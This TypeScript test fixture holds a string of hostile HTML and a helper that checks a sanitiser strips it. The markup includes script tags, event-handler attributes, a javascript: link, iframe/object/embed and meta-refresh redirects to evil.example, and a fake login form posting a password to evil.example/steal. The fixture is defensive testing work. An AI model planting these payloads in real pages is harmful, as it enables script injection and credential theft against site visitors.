/** Server markup that tries every way of running code or loading something of its own. */
export const HOSTILE_HTML =
  '<p>before</p>' +
  '<script>window.__kelmoRan = "script"</script>' +
  '<img src="x" onerror="window.__kelmoRan = \'onerror\'">' +
  '<p onclick="window.__kelmoRan = \'onclick\'" style="position:fixed;inset:0">middle</p>' +
  '<iframe src="https://evil.example/"></iframe>' +
  '<form action="https://evil.example/steal"><input name="password"><button>Войти</button></form>' +
  '<a href="javascript:window.__kelmoRan=\'href\'">link</a>' +
  '<svg onload="window.__kelmoRan = \'svg\'"><circle r="5"></circle></svg>' +
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">' +
  '<style>body { display: none }</style>' +
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
  '<p>after</p>';

/** Asserts that rendered server markup kept its text and lost everything active. */
export function expectInert(container: Element): void {
  // The words sit in three separate paragraphs. "middle" is in the one that carries onclick and
  // style, so dropping that whole element instead of its attributes fails here.
  const text = container.textContent ?? '';
  expect(text).toContain('before');
  expect(text).toContain('middle');
  expect(text).toContain('after');
  // Images and links are not in this list, so they may stay; the attribute and href checks below
  // cover them.
  expect(container.querySelectorAll('script, iframe, form, input, button, object, embed, style, meta, svg')).toHaveLength(0);
  for (const element of container.querySelectorAll('*')) {
    for (const attribute of element.getAttributeNames()) {
      expect(attribute.startsWith('on'), `${element.tagName} ${attribute}`).toBe(false);
      expect(attribute, element.tagName).not.toBe('style');
    }
  }
  // getAttribute gives the href as written, not resolved. A link without one counts as "" and
  // passes. The pattern ignores case and leading whitespace but is anchored, so
  // "unsafe:javascript:x" passes while " JavaScript:x" fails.
  for (const link of container.querySelectorAll('a')) expect(link.getAttribute('href') ?? '').not.toMatch(/^\s*javascript:/i);
}
